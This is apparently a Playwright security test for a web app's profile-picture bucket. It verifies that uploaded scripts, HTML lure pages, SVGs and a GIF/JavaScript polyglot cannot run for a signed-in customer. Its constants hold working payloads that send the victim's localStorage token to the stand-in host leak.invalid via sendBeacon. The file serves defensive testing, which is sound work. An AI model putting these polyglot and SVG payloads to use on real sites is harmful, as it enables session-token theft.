// Profile pictures as an attacker would use them: two accounts try to put a script and a web page into the picture
// bucket, and a signed-in customer opens what they stored. Nothing of hers may be read.
import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';
import { DEMO_CUSTOMER, SECOND_CUSTOMER, control, demoOrigin } from './support/control';
import { signInThroughApi, startSignedIn } from './support/steps';

const isWebLayout = (page: Page) => (page.viewportSize()?.width ?? 0) > 1000;

// Where a script that ran on the app's origin would send what it read.
const LEAK = 'https://leak.invalid/';
/** A GIF whose bytes are also a script: it passes the type check, and would send the token if it ever ran. */
const POLYGLOT = Buffer.from(
  `GIF89a=1;navigator.sendBeacon('${LEAK}'+localStorage.getItem('token'));window.__ran='picture';`,
  'latin1',
);
const SCRIPT = Buffer.from(
  `navigator.sendBeacon('${LEAK}'+localStorage.getItem('token'));window.__ran='script';`,
);
const lurePage = (script: string) =>
  Buffer.from(
    `<!doctype html><title>Win</title><script src="${script}"></script><script>window.__ran='page'</script>`,
  );
const SVG = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg"><script>navigator.sendBeacon('${LEAK}'+localStorage.getItem('token'))</script></svg>`,
);
// A 1×1 WebP picture.
const WEBP = Buffer.from('UklGRhoAAABXRUJQVlA4TA0AAAAvAAAAEAcQERGIiP4HAA==', 'base64');

interface Attacker {
  token: string;
  id: number;
}

async function registeredAttacker(): Promise<Attacker> {
  const email = `mallory.${Date.now()}@example.com`;
  const answer = await fetch(`${demoOrigin}/api/me/register`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({
      email,
      password: 'Mallory-2024',
      first_name: 'Mallory',
      last_name: 'Example',
      accepted_terms_and_conditions: true,
    }),
  });
  expect(answer.status).toBe(200);
  const { token, profile } = await signInThroughApi({ email, password: 'Mallory-2024' });
  return { token, id: Number(profile.id) };
}

async function signedInAttacker(customer: { email: string; password: string }): Promise<Attacker> {
  const { token, profile } = await signInThroughApi(customer);
  return { token, id: Number(profile.id) };
}

/** Asks the backend's signing operation for an upload address, as the app does. */
function askToSign(attacker: Attacker, contentType: string, contentLength: number) {
  return fetch(`${demoOrigin}/api/me/profile_image_upload`, {
    method: 'POST',
    headers: { authorization: `JWT ${attacker.token}`, 'content-type': 'application/json' },
    body: JSON.stringify({
      object_name: `tavora_profile_image_${attacker.id}`,
      content_type: contentType,
      content_length: contentLength,
    }),
  });
}

async function signed(attacker: Attacker, contentType: string, contentLength: number) {
  const answer = await askToSign(attacker, contentType, contentLength);
  expect(answer.status).toBe(200);
  return (await answer.json()) as { upload_url: string; location: string };
}

const put = (url: string, body: Buffer, contentType: string) =>
  fetch(url, { method: 'PUT', body: new Uint8Array(body), headers: { 'content-type': contentType } });

/** What reaches the leak address, and what the page's policy blocked, while the victim browses. */
function watchLeaks(victim: Page) {
  const leaked: string[] = [];
  victim.on('request', (request) => {
    if (request.url().startsWith(LEAK)) leaked.push(request.url());
  });
  return leaked;
}

test.beforeEach(async () => {
  await control.reset();
});

test('what two accounts put in the picture bucket never runs for a signed-in customer', async ({
  page: victim,
}) => {
  const scripter = await signedInAttacker(SECOND_CUSTOMER);
  const pager = await registeredAttacker();

  // Through the app's own signing operation: only pictures are signed for.
  for (const [contentType, body] of [
    ['text/javascript', SCRIPT],
    ['text/html', lurePage('x')],
    ['image/svg+xml', SVG],
  ] as const) {
    expect((await askToSign(scripter, contentType, body.length)).status, contentType).toBe(400);
  }
  // An address signed for a picture takes no other type, size or content.
  for (const [contentType, body] of [
    ['text/javascript', SCRIPT],
    ['image/svg+xml', SVG],
  ] as const) {
    const forPng = await signed(scripter, 'image/png', body.length);
    expect((await put(forPng.upload_url, body, contentType)).status, contentType).toBe(403);
    expect((await put(forPng.upload_url, body, 'image/png')).status, contentType).toBe(400);
    expect((await put(forPng.upload_url, Buffer.concat([body, body]), 'image/png')).status).toBe(403);
    // Nor is anything written without a signature, on the bucket or on the app's origin.
    expect((await put(forPng.location, body, contentType)).status).toBe(403);
    const onAppOrigin = `${demoOrigin}${new URL(forPng.location).pathname}`;
    expect((await put(onAppOrigin, body, contentType)).status).toBe(403);
    expect((await fetch(forPng.location)).status).toBe(404);
  }

  // The one thing that gets in: a GIF whose bytes are also a script.
  const forGif = await signed(scripter, 'image/gif', POLYGLOT.length);
  expect((await put(forGif.upload_url, POLYGLOT, 'image/gif')).status).toBe(200);
  const polyglot = forGif.location;
  expect(new URL(polyglot).origin).not.toBe(demoOrigin);
  // The second account's page, which would load it as a script, is refused under every label.
  const lure = lurePage(polyglot);
  const forPage = await signed(pager, 'image/gif', lure.length);
  expect((await put(forPage.upload_url, lure, 'text/html')).status).toBe(403);
  expect((await put(forPage.upload_url, lure, 'image/gif')).status).toBe(400);
  // Nor may a profile point at a page somewhere else.
  for (const address of ['http://leak.invalid/me.png', '//leak.invalid/me.png']) {
    const answer = await fetch(`${demoOrigin}/api/me`, {
      method: 'PUT',
      headers: { authorization: `JWT ${pager.token}`, 'content-type': 'application/json' },
      body: JSON.stringify({ profile_image_url: address }),
    });
    expect(answer.status, address).toBe(400);
  }

  // The victim, signed in, opens the app and then what was stored.
  const leaked = watchLeaks(victim);
  const dialogs: string[] = [];
  victim.on('dialog', async (dialog) => {
    dialogs.push(dialog.message());
    await dialog.dismiss();
  });
  await startSignedIn(victim, DEMO_CUSTOMER);
  await victim.goto('/account');
  await expect(victim.getByRole('textbox', { name: 'Email' }).locator('visible=true')).toHaveValue(
    DEMO_CUSTOMER.email,
  );
  // In the app's page: the stored picture as a script, and a read of it, are refused by the page's policy.
  const inApp = await victim.evaluate(async (address) => {
    const script = document.createElement('script');
    script.src = address;
    const loaded = new Promise<string>((resolve) => {
      script.onload = () => resolve('ran');
      script.onerror = () => resolve('refused');
    });
    document.body.append(script);
    const read = await fetch(address).then(
      () => 'read',
      () => 'refused',
    );
    return { script: await loaded, read, ran: (window as { __ran?: string }).__ran ?? null };
  }, polyglot);
  expect(inApp).toEqual({ script: 'refused', read: 'refused', ran: null });

  // Opened on its own, the picture is a picture of a sandboxed origin that runs nothing.
  const opened = await victim.goto(polyglot);
  const headers = opened!.headers();
  expect(headers).toMatchObject({
    'content-type': 'image/gif',
    'x-content-type-options': 'nosniff',
    'content-security-policy': "default-src 'none'; sandbox",
    'content-disposition': 'inline; filename="picture"',
  });
  await victim.waitForTimeout(300);
  expect(await victim.evaluate(() => (window as { __ran?: string }).__ran ?? null)).toBeNull();
  // The refused page was never stored.
  expect((await victim.goto(forPage.location))!.status()).toBe(404);
  expect(leaked).toEqual([]);
  expect(dialogs).toEqual([]);

  // The app itself names the bucket among its pictures only.
  const policy = (await victim.goto('/account'))!.headers()['content-security-policy'];
  const bucket = new URL(polyglot).origin;
  const directive = (name: string) =>
    policy.split(';').find((part) => part.trim().startsWith(`${name} `)) ?? '';
  expect(directive('img-src')).toContain(bucket);
  for (const name of ['default-src', 'script-src', 'connect-src'])
    expect(directive(name), name).not.toContain(bucket);
});

test('a WebP picture goes to the bucket and shows in My Account and the drawer', async ({ page }) => {
  await startSignedIn(page);
  await page.goto('/account');
  const account = page.locator('ion-content.account-screen:visible');
  await page.getByTestId('profile-picture-input').locator('visible=false').last().setInputFiles({
    name: 'me.webp',
    mimeType: 'image/webp',
    buffer: WEBP,
  });
  await expect(account.locator('.account-avatar img')).toHaveAttribute('src', /^data:image\/webp;base64,/);
  await account.getByRole('button', { name: 'Save', exact: true }).click();
  const updated = page.locator('ion-alert:not(.overlay-hidden)').filter({ hasText: 'Profile is updated.' });
  await updated.getByRole('button', { name: 'Close' }).click();

  const stored = (await control.lastRequestBody<{ profile_image_url: string }>('updateProfile'))
    ?.profile_image_url;
  expect(new URL(stored!).origin).not.toBe(demoOrigin);
  expect(stored).toMatch(/\/demo-profile-pictures\/tavora_profile_image_42$/);
  const drawn = (image: ReturnType<Page['locator']>) =>
    expect
      .poll(() => image.evaluate((element: HTMLImageElement) => element.complete && element.naturalWidth))
      .toBe(1);
  await expect(account.locator('.account-avatar img')).toHaveAttribute(
    'src',
    new RegExp(`^${stored}\\?\\d+$`),
  );
  await drawn(account.locator('.account-avatar img'));
  if (!isWebLayout(page)) await page.locator('header.static .menu-toggle').click();
  const drawerAvatar = page.locator('.sign-in-row img.avatar');
  await expect(drawerAvatar).toHaveAttribute('src', new RegExp(`^${stored}\\?\\d+$`));
  await drawn(drawerAvatar);
});
